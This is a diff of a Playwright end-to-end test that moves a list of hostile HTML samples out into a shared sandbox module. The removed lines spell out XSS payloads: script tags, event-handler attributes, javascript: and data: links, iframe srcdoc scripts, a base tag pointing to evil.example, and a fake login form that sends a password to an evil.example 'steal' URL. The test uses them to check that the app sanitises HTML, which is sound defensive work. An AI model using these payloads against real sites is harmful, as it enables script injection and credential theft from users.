@@ -1,4 +1,5 @@
 import type { Page } from '@playwright/test'
+import { HOSTILE_HTML } from '../../sandbox/world/hostileText'
 import { control, expect, signInByToken, test, toast, topPage } from './fixtures'
 
 declare global {
@@ -7,31 +8,7 @@ declare global {
   }
 }
 
-/** Each piece tries to run script, navigate, restyle or cover the app; the plain texts must stay. */
-const HOSTILE = [
-  '<p>第一段正常文字</p>',
-  '<style>body, #app, .page-host { display: none !important; } * { visibility: hidden !important; }</style>',
-  '<script>window.__xss = "script"</script>',
-  '<img src="x" onerror="window.__xss = \'onerror\'; alert(1)">',
-  '<p onclick="window.__xss = \'onclick\'">可以点的段落</p>',
-  '<body onload="window.__xss = \'onload\'"><svg onload="window.__xss = \'svg\'"></svg>',
-  '<a href="javascript:window.__xss=\'js\';alert(2)">脚本链接</a>',
-  '<a href="data:text/html,&lt;script&gt;alert(3)&lt;/script&gt;">数据链接</a>',
-  '<a href="/#/pages/login/login">站内链接</a>',
-  '<iframe src="javascript:parent.__xss=\'iframe\'"></iframe>',
-  '<iframe srcdoc="<script>parent.__xss=\'srcdoc\';parent.alert(4)</script>"></iframe>',
-  '<meta http-equiv="refresh" content="0;url=/#/pages/login/login">',
-  '<base href="https://evil.example/">',
-  '<form action="https://evil.example/steal"><p>请重新登录</p><input type="password" name="pw" placeholder="假密码框"><button type="submit">假登录</button></form>',
-  '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:red" onclick="window.__xss=\'cover\'">覆盖层</div>',
-  '<div class="van-overlay" style="z-index:99999">界面遮罩</div>',
-  '<details open ontoggle="window.__xss=\'toggle\'"><summary>细节</summary>内容</details>',
-  '<a href="https://www.velmora.example/safe">安全链接</a>',
-  '<p>' + 'Supercalifragilistic'.repeat(20) + '</p>',
-  '<table width="2000"><tr>' + '<td>很宽的表格的一格</td>'.repeat(30) + '</tr></table>',
-  '<img src="/img/news/4.svg" width="3000" height="2000" alt="大图">',
-  '<p>最后一段正常文字</p>',
-].join('\n')
+const HOSTILE = HOSTILE_HTML
 
 /** Fails the test on any dialog the page opens, and records where the page went. */
 function watch(page: Page) {
